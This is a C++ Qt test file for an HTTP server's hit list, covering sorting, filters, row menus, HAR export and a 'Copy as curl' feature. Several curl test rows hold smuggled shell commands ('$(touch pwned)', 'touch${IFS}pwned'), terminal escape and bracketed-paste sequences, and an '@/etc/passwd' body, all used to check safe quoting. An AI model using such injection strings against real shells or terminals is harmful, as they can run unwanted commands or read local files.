    QCOMPARE(bar->StatusButton->text(), QStringLiteral("&Status (1)"));
    // The text, Hide empty and 2xx are all on at this point. The two echo.dll rows pass all three.
    QCOMPARE(ShownPaths(), (QStringList { "echo.dll?a=1", "echo.dll?name=Zed" }));
    QTest::keyClick(bar->TextEdit, Qt::Key_Escape);
    QVERIFY(bar->TextEdit->text().isEmpty());
    QVERIFY(!bar->StatusSwitches[0]->isChecked());
    QCOMPARE(bar->StatusButton->text(), QStringLiteral("&Status"));
    QCOMPARE(ShownHits().size(), 7);
    QVERIFY(!bar->HideEmptySwitch->isChecked());
    // Tab still goes to the list alone, as before.
    for (QWidget* widget : bar->findChildren<QWidget*>())
        QVERIFY2((widget->focusPolicy() & Qt::TabFocus) != Qt::TabFocus, qPrintable(widget->objectName()));
    // Looks at direct children only, which leaves out buttons placed inside the text box.
    for (QWidget* widget : bar->findChildren<QToolButton*>(QString(), Qt::FindDirectChildrenOnly))
        QVERIFY2(!widget->toolTip().isEmpty(), qPrintable(widget->objectName()));
    QVERIFY(!bar->TextEdit->toolTip().isEmpty());
}

void HitListToolsTests::HeaderClicksSortAndReturnToHitOrder_data()
{
    QTest::addColumn<int>("column");
    // The hit numbers in ascending order of the column.
    QTest::addColumn<QStringList>("ascending");
    // By accept time, not by the text of the Time column (local time, made
    // at the record) nor by hit number.
    QTest::newRow("time") << 0 << QStringList { "100", "9", "1000", "10" };
    // As text the order would be 10, 100, 1000, 9, so this row fails if the column is ever
    // compared as strings.
    QTest::newRow("hit, as numbers") << 1 << QStringList { "9", "10", "100", "1000" };
    // The hosts are alpha, Bravo, charlie and delta. A comparison by character code would put the
    // capital B before everything else.
    QTest::newRow("remote host, letter case aside") << 2 << QStringList { "100", "10", "1000", "9" };
    // Hits 100 and 1000 both have status 404, and the tie is settled by hit order. Since the test
    // expects descending to be the exact reverse, the tie has to turn round as well: 9, 1000, 100,
    // 10.
    QTest::newRow("status, as numbers") << THitListModel::kStatusColumn << QStringList { "10", "100", "1000", "9" };
    QTest::newRow("bytes, as numbers") << THitListModel::kStatusColumn + 1 << QStringList { "1000", "9", "100", "10" };
    // The durations are 900, 1500, 12000 and 2500000 microseconds. Compared by displayed text, a
    // value in other units could sort before a shorter one.
    QTest::newRow("answer time, as durations") << THitListModel::kTimeColumn << QStringList { "10", "1000", "100", "9" };
    QTest::newRow("method") << THitListModel::kMethodColumn << QStringList { "1000", "10", "100", "9" };
}

void HitListToolsTests::HeaderClicksSortAndReturnToHitOrder()
{
    QFETCH(int, column);
    QFETCH(QStringList, ascending);
    AddHits({
        { 9, "delta", "a.htm", 2000, "500", 200, 2500000, "PUT" },
        { 10, "Bravo", "b.htm", 5000, "200", 5000, 900, "GET" },
        { 100, "alpha", "c.htm", 1000, "404", 1000, 12000, "POST" },
        { 1000, "charlie", "d.htm", 3000, "404", 20, 1500, "DELETE" },
    });
    QHeaderView* header = dorvel::test::Widget<QTableView>(*form_, "ListView1")->horizontalHeader();
    // Aims a few pixels inside the left edge of the column's heading. The position is asked for at
    // each click, relative to the header's viewport, so it stays right if the header has moved.
    const auto click = [header, column] {
        QTest::mouseClick(header->viewport(), Qt::LeftButton, {},
                          QPoint(header->sectionViewportPosition(column) + 5, header->height() / 2));
    };
    const QStringList hitOrder { "9", "10", "100", "1000" };
    QStringList descending = ascending;
    std::reverse(descending.begin(), descending.end());
    // One heading goes through three states: the first click sorts ascending, the second
    // descending, and the third drops the sort and restores hit order. The click after that starts
    // over with ascending, which the last part of the test relies on.
    click();
    QCOMPARE(ShownHits(), ascending);
    QCOMPARE(header->sortIndicatorSection(), column);
    click();
    QCOMPARE(ShownHits(), descending);
    QCOMPARE(header->sortIndicatorOrder(), Qt::DescendingOrder);
    click();
    QCOMPARE(ShownHits(), hitOrder);
    QVERIFY(List()->Filter()->InHitOrder());
    // A row that comes while sorted takes its place in the order.
    click();
    // This hit has an accept time of 4000, between 3000 (hit 1000) and 5000 (hit 10), so it lands
    // fourth by time. By number it comes first, although it was added last. It gets no answer, and
    // its exact place is checked for those two columns alone.
    form_->Feed().AddHit(ClientHit(5, "zulu", "e.htm", "", "", "", 4000));
    QTRY_COMPARE(ShownHits().size(), 5);
    QCOMPARE(ShownHits().indexOf("5") >= 0, true);
    if (column == 0)
        QCOMPARE(ShownHits(), (QStringList { "100", "9", "1000", "5", "10" }));
    if (column == 1)
        QCOMPARE(ShownHits(), (QStringList { "5", "9", "10", "100", "1000" }));
}

void HitListToolsTests::NextAndBackStayWithinTheFilter()
{
    MakeSession();
    // The two echo.dll rows pass; sorted by Data, descending.
    List()->Bar()->TextEdit->setText(QStringLiteral("echo"));
    // Column 4 is Data. Descending puts name=Zed before a=1, the reverse of hit order, so the
    // dialog's steps below show whether it follows the view or the feed.
    List()->Filter()->sort(4, Qt::DescendingOrder);
    QCOMPARE(ShownPaths(), (QStringList { "echo.dll?name=Zed", "echo.dll?a=1" }));
    dorvel::test::Widget<QTableView>(*form_, "ListView1")->selectRow(0);
    QStringList seen;
    // Has to exist before the dialog is opened: ListView1DblClick() does not return while the
    // dialog is up, so the steps inside are run from the dialog's own event loop.
    ModalAnswer<THitDetailForm> detail([&](THitDetailForm* dialog) {
        const auto data = [dialog] { return dialog->findChild<QPlainTextEdit*>(QStringLiteral("DataMemo"))->toPlainText(); };
        seen << data();
        dialog->NextButClick();
        seen << data();
        dialog->NextButClick();
        seen << data();
        dialog->BackButClick();
        seen << data();
        dialog->BackButClick();
        seen << data();
        dialog->accept();
    });
    const int counted = form_->Feed().HitCount();
    form_->ListView1DblClick();
    QVERIFY(detail.Seen());
    // Traced: opens on name=Zed, Next gives a=1, another Next stays there as it is the last row,
    // Back returns to name=Zed, and another Back stays there as it is the first. Nothing wraps
    // round or leaves the filter.
    QCOMPARE(seen, (QStringList { "name=Zed", "a=1", "a=1", "name=Zed", "name=Zed" }));
    // The counter and the log count every hit as before.
    QCOMPARE(form_->Feed().HitCount(), counted);
    // Six connections were made; the Startup row is not counted.
    QCOMPARE(form_->Feed().HitCount(), 6);
}

void HitListToolsTests::ListFollowsNewRowsOnlyAtItsBottomInHitOrder()
{
    folder_->Write("page.htm", "<p>page</p>");
    StartForm();
    QTableView* view = dorvel::test::Widget<QTableView>(*form_, "ListView1");
    QScrollBar* scroll = view->verticalScrollBar();
    THitFilterBar* bar = List()->Bar();
    const auto stream = [this](int count) {
        for (int hit = 0; hit < count; ++hit)
            Run(Send("GET /page.htm HTTP/1.0\r\nHost: h\r\n\r\n"));
        WaitForAnswers();
    };
    // In hit order, at the bottom, nothing selected: it follows.
    stream(60);
    QTRY_COMPARE(scroll->value(), scroll->maximum());
    // Without more rows than fit, the scroll bar would have nowhere to go and the comparison above
    // would hold even if the list did not follow.
    QVERIFY(scroll->maximum() > 0);
    QVERIFY(bar->NewRowsHint->isHidden());

    // A selected row stays where it is on the screen; the hint counts.
    const QModelIndex chosen = view->model()->index(view->rowAt(view->viewport()->height() / 2), 0);
    view->selectionModel()->select(chosen, QItemSelectionModel::ClearAndSelect | QItemSelectionModel::Rows);
    const QRect before = view->visualRect(chosen);
    stream(25);
    QCOMPARE(view->visualRect(chosen), before);
    QVERIFY(!bar->NewRowsHint->isHidden());
    // The count starts when the list stops following, so the 60 rows that were followed before are
    // not in it.
    QCOMPARE(bar->NewRowsHint->text().remove(u'&'), QStringLiteral("25 new"));

    // Sorted newest first: the rows in sight stay, though new ones sort above.
    view->clearSelection();
    dorvel::test::Widget<QTableView>(*form_, "ListView1")->horizontalHeader()->setSortIndicator(1, Qt::DescendingOrder);
    List()->Filter()->sort(1, Qt::DescendingOrder);
    // New rows sort in at the very top now. With row 40 at the upper edge they are inserted well
    // above the part in sight, which would push it down if the scroll position were not corrected.
    view->scrollTo(view->model()->index(40, 0), QAbstractItemView::PositionAtTop);
    const QString topHit = view->model()->index(view->rowAt(0), 1).data().toString();
    stream(10);
    QCOMPARE(view->model()->index(view->rowAt(0), 1).data().toString(), topHit);
    // The 25 rows from before and the 10 just added. Neither sorting nor clearing the selection
    // counts as having seen them.
    QCOMPARE(bar->NewRowsHint->text().remove(u'&'), QStringLiteral("35 new"));

    // The hint brings the newest row into sight, wherever it sorts.
    QTest::mouseClick(bar->NewRowsHint, Qt::LeftButton);
    QVERIFY(bar->NewRowsHint->isHidden());
    const QModelIndex newest = view->model()->index(0, 0);
    // Sorted descending by hit number, the newest is row 0 of the view but the last of the feed.
    // Mapping it back to the source proves that the two are the same row.
    QCOMPARE(List()->Filter()->mapToSource(newest).row(), form_->Feed().Rows()->Count() - 1);
    QVERIFY(view->viewport()->rect().intersects(view->visualRect(newest)));

    // Back in hit order at the bottom with nothing selected, it follows again.
    List()->Filter()->sort(-1);
    view->scrollToBottom();
    stream(5);
    QTRY_COMPARE(scroll->value(), scroll->maximum());
    QVERIFY(view->viewport()->rect().intersects(view->visualRect(view->model()->index(view->model()->rowCount() - 1, 0))));
    QVERIFY(bar->NewRowsHint->isHidden());
}

void HitListToolsTests::CopyRowsGivesTheSelectionTabSeparated()
{
    MakeSession();
    QTableView* view = dorvel::test::Widget<QTableView>(*form_, "ListView1");
    // Extended selection: rows 1 and 4 by Ctrl+click.
    QTest::mouseClick(view->viewport(), Qt::LeftButton, {}, view->visualRect(view->model()->index(1, 3)).center());
    QTest::mouseClick(view->viewport(), Qt::LeftButton, Qt::ControlModifier,
                      view->visualRect(view->model()->index(4, 3)).center());
    QCOMPARE(view->selectionModel()->selectedRows().size(), 2);
    // Emptied first, so that text left by an earlier test cannot pass for the result.
    QGuiApplication::clipboard()->clear();
    view->setFocus();
    QTest::keyClick(view, Qt::Key_C, Qt::ControlModifier);
    // Read back as a spreadsheet reads it: quoted fields keep their line breaks.
    const QString copied = folder_->Write("copied.tsv", QGuiApplication::clipboard()->text().toStdString()).c_str();
    int status = 0;
    const QByteArray printed = RunPython({ DataFile("read_csv.py"), copied, QStringLiteral("\t") }, &status);
    QVERIFY2(status == 0, printed.constData());
    const QJsonArray lines = QJsonDocument::fromJson(printed).array();
    // A heading line and the two chosen rows. The POST's Headers cell holds line breaks, so a line
    // count made without regard to quotes would come out higher.
    QCOMPARE(lines.size(), 3);
    QCOMPARE(lines[0].toArray().toVariantList(),
             (QVariantList { "Time", "Hit", "Remote Host", "Message", "Data", "Headers", "Error", "Status", "Bytes", "Time", "Method" }));
    const QAbstractItemModel* shown = view->model();
    for (int line = 1; line <= 2; ++line) {
        // The first copied line is row 1 of the list and the second is row 4: the gap in the
        // selection is closed and the shown order is kept.
        const int row = line == 1 ? 1 : 4;
        QStringList cells;
        for (int column = 0; column < THitListModel::kColumns; ++column)
            cells << shown->index(row, column).data(Qt::EditRole).toString();
        QCOMPARE(lines[line].toArray().toVariantList(), QVariant(cells).toList());
    }
    QCOMPARE(lines[2].toArray()[4].toString(), QStringLiteral("name=Zed"));
    QCOMPARE(lines[2].toArray()[7].toString(), QStringLiteral("200"));
    // The current row is the one the dialog shows.
    ModalAnswer<THitDetailForm> detail([](THitDetailForm* dialog) {
        // The last Ctrl+click made the POST the current row, and it is the fourth hit of the
        // session, counted from the first client. Row and hit number agree here because Startup
        // takes row 0.
        QCOMPARE(dialog->findChild<QLabel*>(QStringLiteral("HitLab"))->text(), QStringLiteral("4"));
        dialog->accept();
    });
    List()->RowMenu()->DetailsAction()->trigger();
    QVERIFY(detail.Seen());
}

void HitListToolsTests::RowMenuOffersWhatTheRowAllows()
{
    MakeSession();
    QTableView* view = dorvel::test::Widget<QTableView>(*form_, "ListView1");
    // A row of the list, and whether Copy as curl and Open in browser should be enabled for it.
    struct Case {
        int row;
        bool curl;
        bool browser;
    };
    // Startup has no client; a GET opens in the browser, a POST does not.
    for (const Case& item : { Case { 0, false, false }, Case { 1, true, true }, Case { 4, true, false } }) {
        view->selectRow(item.row);
        // The menu key asks for the menu as a right click does.
        QTest::keyClick(view, Qt::Key_Menu);
        QTRY_VERIFY(List()->RowMenu()->Menu()->isVisible());
        QCOMPARE(List()->RowMenu()->CopyCurlAction()->isEnabled(), item.curl);
        QVERIFY(!List()->RowMenu()->CopyCurlAction()->toolTip().isEmpty());
        QCOMPARE(List()->RowMenu()->OpenInBrowserAction()->isEnabled(), item.browser);
        List()->RowMenu()->Menu()->close();
    }
    // Open in browser asks this server for the same path and query.
    UrlCatcher browser;
    // The handler is set for the whole process and keeps the address of the local catcher, so it
    // is taken off again as soon as the URL has been asked for. While it is set, no real browser
    // starts.
    QDesktopServices::setUrlHandler(QStringLiteral("http"), &browser, "Open");
    view->selectRow(3);
    QTest::keyClick(view, Qt::Key_Menu);
    QTRY_VERIFY(List()->RowMenu()->Menu()->isVisible());
    List()->RowMenu()->OpenInBrowserAction()->trigger();
    List()->RowMenu()->Menu()->close();
    QDesktopServices::unsetUrlHandler(QStringLiteral("http"));
    QCOMPARE(browser.Urls, (QList<QUrl> { QUrl(QStringLiteral("http://127.0.0.1:%1/echo.dll?a=1").arg(form_->ServerPort())) }));

    // A row kept only in part gives no command, and says why.
    THitRow cut = RowWithRequest(std::string("POST /a.htm HTTP/1.0\r\nContent-Length: 9\r\n\r\nname=Zed!"));
    // Claims a request longer than the bytes the row holds, which is how a row kept in part is
    // recognised. The bytes themselves form a complete request, so the refusal can come from the
    // size alone.
    cut.Hit.RequestSize = 70000;
    form_->Feed().Rows()->Append(cut);
    // Append() puts the row in the feed's list, and ShowNewRows() is what announces it to the
    // view. Without the second call, the last row selected below would be an older one.
    form_->Feed().Rows()->ShowNewRows();
    view->selectRow(view->model()->rowCount() - 1);
    QTest::keyClick(view, Qt::Key_Menu);
    QTRY_VERIFY(List()->RowMenu()->Menu()->isVisible());
    QVERIFY(!List()->RowMenu()->CopyCurlAction()->isEnabled());
    QVERIFY2(List()->RowMenu()->CopyCurlAction()->toolTip().contains(QStringLiteral("only part")),
             qPrintable(List()->RowMenu()->CopyCurlAction()->toolTip()));
    List()->RowMenu()->Menu()->close();
}

void HitListToolsTests::CurlCommandSendsTheSameBytes_data()
{
    // Each row is a complete request, and curl has to send it back unchanged. A body needs the
    // right Content-Length, since the catcher uses it to tell when the request has ended.
    QTest::addColumn<QByteArray>("request");
    QTest::newRow("GET as a browser sends it")
        << QByteArray("GET /page.htm?q=a+b&x=%22y%22 HTTP/1.1\r\nHost: h:8080\r\nUser-Agent: Mozilla/5.0 (X11)\r\n"
                      "Accept: text/html,*/*;q=0.8\r\nAccept-Language: en\r\n\r\n");
    // curl adds Host, User-Agent and Accept on its own, so the command has to switch off each
    // header the request did not have.
    QTest::newRow("HTTP/1.0 with no header at all") << QByteArray("GET / HTTP/1.0\r\n\r\n");
    QTest::newRow("HTTP/1.1 without curl's own headers") << QByteArray("GET /a.htm HTTP/1.1\r\nHost: h\r\n\r\n");
    // The apostrophe in the body would end a single-quoted shell word, so it has to be quoted in
    // some other way.
    QTest::newRow("POST form")
        << QByteArray("POST /echo.dll HTTP/1.0\r\nHost: h\r\nContent-Type: application/x-www-form-urlencoded\r\n"
                      "Content-Length: 19\r\n\r\nname=Zed&note=it's!");
    // A zero byte cannot be part of a command's argument, so this body has to reach curl by
    // another way than as one plain word.
    QTest::newRow("PUT of bytes a shell word cannot hold")
        << Bytes("PUT /up.bin HTTP/1.1\r\nHost: h\r\nContent-Length: 12\r\n\r\n\x00\x01\r\n'\"%\\\xff\xfe$`");
    QTest::newRow("DELETE") << QByteArray("DELETE /logo.jpg HTTP/1.0\r\nHost: h\r\n\r\n");
    QTest::newRow("HEAD") << QByteArray("HEAD /page.htm HTTP/1.0\r\nHost: h\r\nAccept: */*\r\n\r\n");
    // curl's data options read a file when the value starts with this sign. The text itself has to
    // be sent, not the contents of the named file.
    QTest::newRow("body starting with @")
        << QByteArray("POST /a.htm HTTP/1.0\r\nHost: h\r\nContent-Type: text/plain\r\nContent-Length: 12\r\n\r\n@/etc/passwd");
    // If any of this were carried out by the shell, it would leave a file named pwned, which the
    // test looks for afterwards. X-Empty covers a special case: curl takes a header given with a
    // colon and no value as a request to remove it, so an empty one needs another notation.
    QTest::newRow("quotes and shell words in headers")
        << QByteArray("GET /a.htm HTTP/1.0\r\nHost: h\r\nX-Quote: it's $(touch pwned) `touch pwned` ; touch pwned\r\n"
                      "X-Empty:\r\n\r\n");
    QTest::newRow("PATCH with JSON")
        << QByteArray("PATCH /item HTTP/1.1\r\nHost: h\r\nContent-Type: application/json\r\nContent-Length: 13\r\n\r\n"
                      "{\"a\": \"\xc3\xa9\\n\"}");
    // One request, never six: curl's globbing is off.
    QTest::newRow("brackets and braces in the target") << QByteArray("GET /p[1-3].htm?x={a,b} HTTP/1.0\r\nHost: h\r\n\r\n");
    // Holds the sequence that ends a bracketed paste in a terminal (ESC [201~), followed by the
    // code for Ctrl+U and a CR. Pasted as they are, these would act on the terminal instead of
    // being part of the text.
    QTest::newRow("terminal escapes in the target")
        << QByteArray("GET /\x1b]0;TITLE\x07\x1b[2J\x1b[201~\x15touch${IFS}pwned\r HTTP/1.0\r\nHost: h\r\n\r\n");
    QTest::newRow("terminal escapes in a header") << QByteArray("GET /a.htm HTTP/1.0\r\nHost: h\r\nX-E: \x1b[1A\x1b[2K\x7f\r\n\r\n");
    QTest::newRow("TAB in a header value") << QByteArray("GET /a.htm HTTP/1.0\r\nHost: h\r\nX-T: a\tb\t\r\n\r\n");
    // The bytes C2 9B are U+009B in UTF-8, a C1 control. The literal is split in two because a hex
    // escape takes in every hex digit after it, and the following 31 would have become part of it.
    QTest::newRow("C1 control and Latin-1 in headers")
        << QByteArray("GET /a.htm HTTP/1.0\r\nHost: h\r\nX-C: \xc2\x9b" "31m\r\nX-L: caf\xe9\r\n\r\n");
    QTest::newRow("control byte in the method") << QByteArray("G\x01T /a.htm HTTP/1.0\r\nHost: h\r\n\r\n");
    QTest::newRow("target that is not UTF-8") << QByteArray("GET /caf\xe9.htm HTTP/1.0\r\nHost: h\r\n\r\n");
}

void HitListToolsTests::CurlCommandSendsTheSameBytes()
{
    QFETCH(QByteArray, request);
    const THitRow row = RowWithRequest(request.toStdString());
    RequestCatcher catcher;
    // The command is built for the catcher's port, so the catcher has to exist first. Apart from
    // the address it connects to, the command comes from the row alone.
    const TCurlCommand curl = CurlCommandFor(row, catcher.Port());
    QVERIFY2(curl.Differences.isEmpty(), qPrintable(curl.Differences.join(u'\n')));
    QVERIFY(!curl.Command.isEmpty());
    // Safe to paste: no control character reaches the clipboard.
    QVERIFY2(!HoldsControl(curl.Command), qPrintable(curl.Command));
    // The flag has to agree with the text in both directions: a command without such a word must
    // run in a plain sh, which is the shell RunShell() uses below when the flag is off.
    QCOMPARE(curl.NeedsAnsiC, curl.Command.contains(QStringLiteral("$'")));
    // Run where a stray word would leave a file behind.
    TempFolder scratch;
    // The extra options are added at the end of the command, so its last words have to belong to
    // curl itself. They silence it, drop the answer and limit the run to 20 seconds, inside the 30
    // that RunShell() allows.
    QCOMPARE(RunShell(QStringLiteral("cd ") + ShellQuote(scratch.Path()) + QStringLiteral(" && ") + curl.Command
                          + QStringLiteral(" -s -o /dev/null --max-time 20"),
                      curl.NeedsAnsiC),
             0);
    // Waits for the catcher's thread and compares the whole request, including header order,
    // spelling and line ends.
    QCOMPARE(QByteArray::fromStdString(catcher.Caught()), request);
    QVERIFY(!std::filesystem::exists(scratch.Path() + "/pwned"));
}

void HitListToolsTests::CurlCommandSaysWhatDiffers_data()
{
    // Requests curl cannot repeat exactly, with a word the explanation has to contain. A command
    // is still offered for them; the list of differences says how it departs from the original.
    QTest::addColumn<QByteArray>("request");
    QTest::addColumn<QString>("difference");
    QTest::newRow("Host not first") << QByteArray("GET / HTTP/1.0\r\nAccept: */*\r\nHost: h\r\n\r\n") << "Host line first";
    QTest::newRow("lone LF") << QByteArray("GET / HTTP/1.0\nHost: h\n\n") << "lone LF";
    QTest::newRow("no version") << QByteArray("GET /a.htm\r\n\r\n") << "version";
    QTest::newRow("fragment in the target") << QByteArray("GET /a.htm#top HTTP/1.0\r\n\r\n") << "target";
}

void HitListToolsTests::CurlCommandSaysWhatDiffers()
{
    QFETCH(QByteArray, request);
    QFETCH(QString, difference);
    // Nothing listens on this port and the command is not run; only its text and its list of
    // differences are looked at.
    const TCurlCommand curl = CurlCommandFor(RowWithRequest(request.toStdString()), 8080);
    QVERIFY(!curl.Command.isEmpty());
    QVERIFY2(curl.Differences.join(u'\n').contains(difference), qPrintable(curl.Differences.join(u'\n')));
}

void HitListToolsTests::CurlCommandReplaysALiveHit()
{
    // Until the engine hands over the raw request, the row's texts give the
    // request: the replay must arrive with the same path, data and head.
    folder_->Write("page.htm", "<p>page</p>");
    StartForm();
    Run(Send("GET /page.htm?x=1 HTTP/1.0\r\nHost: h\r\nX-Trace: one two\r\n\r\n"));
    WaitForAnswers();
    QTableView* view = dorvel::test::Widget<QTableView>(*form_, "ListView1");
    view->selectRow(1);
    QString why;
    const QString command = List()->RowMenu()->CurlCommandOfCurrent(&why);
    QVERIFY2(!command.isEmpty(), qPrintable(why));
    // RunShell() holds this thread without running the event loop, so curl can succeed only
    // because the server answers without it. The replay's row reaches the window afterwards, which
    // is why the count below is waited for.
    QCOMPARE(RunShell(command + QStringLiteral(" -s -o /dev/null --max-time 20")), 0);
    QTRY_COMPARE(form_->Feed().Rows()->Count(), 3);
    WaitForAnswers();
    const THitRow& first = form_->Feed().Rows()->Row(1);
    const THitRow& replay = form_->Feed().Rows()->Row(2);
    for (const dorvel::HitText text : { dorvel::HitText::Message, dorvel::HitText::Data, dorvel::HitText::Headers,
                                        dorvel::HitText::Error })
        QCOMPARE(QString::fromStdString(replay.Hit.Text(text)), QString::fromStdString(first.Hit.Text(text)));
    // Equal texts show that the same request arrived, and the equal status line that it was
    // answered the same way.
    QCOMPARE(replay.Hit.Answer->StatusLine, first.Hit.Answer->StatusLine);
}

void HitListToolsTests::CurlCommandOnTheClipboardIsSafeToPaste()
{
    StartForm();
    QTableView* view = dorvel::test::Widget<QTableView>(*form_, "ListView1");
    // Adds a row, makes it the current one and triggers the menu's action. The clipboard is
    // emptied before, so an empty result means that the action copied nothing; the reason, or a
    // note on how to use the command, is left in why.
    const auto copyCurl = [&](const std::string& request, QString* why) {
        form_->Feed().Rows()->Append(RowWithRequest(request));
        form_->Feed().Rows()->ShowNewRows();
        view->selectRow(view->model()->rowCount() - 1);
        QGuiApplication::clipboard()->clear();
        List()->RowMenu()->CurlCommandOfCurrent(why);
        List()->RowMenu()->CopyCurlAction()->trigger();
        return QGuiApplication::clipboard()->text();
    };
    // A target that ran a command in bash on paste, a header that erases a
    // terminal line, and a TAB (completion, when pasted without bracketed
    // paste).
    const std::string method = "P\x1bST";
    // Combines the end of a bracketed paste, a Ctrl+U, a shell command, a window title sequence
    // and curl's range notation in one target. Every one of these has to reach curl as plain
    // bytes.
    const std::string target = "/\x1b[201~\x15touch${IFS}pwned\r\x1b]0;T\x07[1-3]{a,b}";
    const std::string header = "X-E: \x1b[1A\x1b[2K\ta";
    QString why;
    const QString command
        = copyCurl(method + " " + target + " HTTP/1.0\r\nHost: h\r\n" + header + "\r\nContent-Length: 2\r\n\r\nhi", &why);
    QVERIFY(!command.isEmpty());
    QVERIFY2(!HoldsControl(command), qPrintable(command));
    // Words in this notation need bash or a shell like it, so the text beside the command has to
    // mention them even though a command is given.
    QVERIFY2(why.contains(QStringLiteral("$'")), qPrintable(why));
    QVERIFY(command.contains(QStringLiteral("--globoff")));

    // bash gives a stand-in curl exactly the request's bytes as its words.
    TempFolder scratch;
    const std::string args = scratch.Path() + "/args";
    // Takes curl's place and writes each argument it receives followed by a zero byte. Arguments
    // cannot contain that byte themselves, so the file can be split again without doubt, even
    // where words hold line breaks.
    const std::string standIn = scratch.Write("curl", "#!/bin/sh\nfor a; do printf '%s\\0' \"$a\"; done > \"$ARGS\"\n");
    std::filesystem::permissions(standIn, std::filesystem::perms::owner_all);
    QCOMPARE(RunShell(QStringLiteral("cd ") + ShellQuote(scratch.Path()) + QStringLiteral(" && ARGS=") + ShellQuote(args)
                          + QStringLiteral(" PATH=") + ShellQuote(scratch.Path()) + QStringLiteral(":$PATH ") + command,
                      true),
             0);
    QFile file(QString::fromStdString(args));
    QVERIFY(file.open(QIODevice::ReadOnly));
    const QList<QByteArray> words = file.readAll().split('\0');
    // Gives the word that follows an option, or a marker text that no expected value equals when
    // the option is absent or comes last.
    const auto after = [&](const char* option) {
        const qsizetype at = words.indexOf(QByteArray(option));
        return at >= 0 && at + 1 < words.size() ? words[at + 1] : QByteArray("(missing)");
    };
    QCOMPARE(after("-X"), QByteArray::fromStdString(method));
    QCOMPARE(after("--request-target"), QByteArray::fromStdString(target));
    QVERIFY(words.contains(QByteArray::fromStdString(header)));
    QVERIFY(!std::filesystem::exists(scratch.Path() + "/pwned"));

    // A zero byte in the target: no command, and the tooltip says why.
    const QString refused = copyCurl(std::string("GET /a\0b HTTP/1.0\r\n\r\n", 21), &why);
    // The request was built with its length of 21, so the zero byte is still in it. No
    // command-line word can carry one, and the action leaves the clipboard empty instead of
    // copying a shortened target.
    QVERIFY(refused.isEmpty());
    QVERIFY2(why.contains(QStringLiteral("zero byte")), qPrintable(why));
}

// Drives the File menu and the file chooser as a user would and returns the path reported by the
// saver, which may have gained a suffix: "session" is saved as session.har. An empty string means
// that the menu item, the chooser or the signal did not come.
QString HitListToolsTests::SaveThroughTheMenu(const QString& name)
{
    TempFolder* folder = folder_.get();
    const QString target = QString::fromStdString(folder->Path()) + QStringLiteral("/out/") + name;
    QDir().mkpath(QFileInfo(target).absolutePath());
    const QString current = QDir::currentPath();
    ModalAnswer<QFileDialog> chooser([&](QFileDialog* dialog) {
        // Qt's own chooser, which leaves the current folder alone.
        QVERIFY(dialog->testOption(QFileDialog::DontUseNativeDialog));
        dialog->setDirectory(QFileInfo(target).absolutePath());
        dialog->selectFile(target);
        // QFileDialog declares accept() protected, while it is public in QDialog. The cast reaches
        // it through the base class, and the virtual call still runs the file dialog's own
        // version.
        static_cast<QDialog*>(dialog)->accept();
    });
    // Set up before the action is triggered, so that a save which ends quickly is recorded too.
    QSignalSpy saved(List()->Saver(), &THitsSaver::Saved);
    QAction* save = nullptr;
    for (QAction* action : dorvel::test::Widget<QMenu>(*form_, "File1")->actions())
        if (action->text().remove(u'&') == QStringLiteral("Save Hits As..."))
            save = action;
    if (!save)
        return {};
    [&] { QCOMPARE(save->shortcut(), QKeySequence(QKeySequence::Save)); }();
    save->trigger();
    if (!chooser.Seen() || !saved.wait(60000))
        return {};
    // The signal carries the path first and an error text second, empty on success. The lambdas
    // are there because the Qt macros return nothing, which a function returning a QString does
    // not allow.
    [&] { QCOMPARE(saved.constFirst().at(1).toString(), QString()); }();
    // The server's folder is the process's current one, as another test here confirms, so a
    // chooser that changed it would change what is served.
    [&] { QCOMPARE(QDir::currentPath(), current); }();
    return saved.constFirst().at(0).toString();
}

void HitListToolsTests::SavedHarMatchesTheFormatAndLoadsBack()
{
    MakeSession();
    // Rows the engine will give with raw bytes, and texts that are not UTF-8
    // or were cut to their bound.
    THitRow raw = RowWithRequest("PUT /up.bin?a=1&b HTTP/1.1\r\nHost: h\r\nContent-Type: application/octet-stream\r\n"
                                 "Content-Length: 4\r\n\r\n\xe9t\xe9!");
    raw.Hit.Number = 7;
    dorvel::HitAnswer answer = AnswerWith("HTTP/1.0 200 OK");
    answer.Head = "HTTP/1.0 200 OK\r\nContent-Type: image/gif";
    // Twelve bytes, one of them zero and the last not valid UTF-8, so the body cannot be stored as
    // plain JSON text. Together with the BodySize of 100 below, it also stands for an answer of
    // which only the start was kept.
    answer.Body = std::string("GIF89a\x01\x00\x01\x00\x80\xff", 12);
    answer.BodySize = 100;
    // The 4 is the blank line between head and body, which Head does not include. Bytes is what
    // went over the connection, so it counts the full 100 and not the 12 that were kept.
    answer.Bytes = answer.Head.size() + 4 + 100;
    answer.Time = std::chrono::milliseconds(3);
    answer.SendFailed = true;
    answer.SendFailure = "send paused over 60 s";
    raw.Hit.Answer = answer;
    form_->Feed().Rows()->Append(raw);
    THitRow cut = RowWithRequest("");
    cut.Hit = ClientHit(8, "client", "big.dll", std::string(100, 'd') + " [... 200,000 bytes in all]",
                        "Content-Length: 200000", "", 1765800000000);
    // Marks the Data text as cut and records its full length. The held text is 100 letters and a
    // 27-character note, which gives the 127 of 200000 that the entry's comment must state.
    cut.Hit.CutFrom[static_cast<size_t>(dorvel::HitText::Data)] = 200000;
    form_->Feed().Rows()->Append(cut);
    form_->Feed().Rows()->ShowNewRows();
    // The filter's rows only: Startup and the empty connection stay out.
    List()->Bar()->HideEmptySwitch->click();
    const int shown = dorvel::test::Widget<QTableView>(*form_, "ListView1")->model()->rowCount();
    // Seven rows of the session and the two added here, less the empty connection. Startup is
    // still in the list; the export is what leaves it out, so one entry fewer is expected below.
    QCOMPARE(shown, 8);

    const QString path = SaveThroughTheMenu(QStringLiteral("session"));
    QVERIFY(path.endsWith(QStringLiteral("session.har")));
    int status = 0;
    const QByteArray verdict = RunPython({ DataFile("check_har.py"), DataFile("har-1.2.schema.json"), path }, &status);
    QVERIFY2(status == 0, verdict.constData());

    QFile file(path);
    QVERIFY(file.open(QIODevice::ReadOnly));
    QJsonParseError error;
    const QJsonDocument har = QJsonDocument::fromJson(file.readAll(), &error);
    QCOMPARE(error.error, QJsonParseError::NoError);
    const QJsonObject log = har.object().value("log").toObject();
    QCOMPARE(log.value("version").toString(), QStringLiteral("1.2"));
    QVERIFY(log.value("comment").toString().contains(QStringLiteral("1 rows without a client")));
    const QJsonArray entries = log.value("entries").toArray();
    QCOMPARE(entries.size(), shown - 1);
    const QString base = QStringLiteral("http://127.0.0.1:%1").arg(form_->ServerPort());
    struct Expected {
        const char* method;
        const char* url;
        int status;
    };
    // The entries in list order. Status 0 stands for no status: tool.exe was started without one,
    // and big.dll has no answer at all.
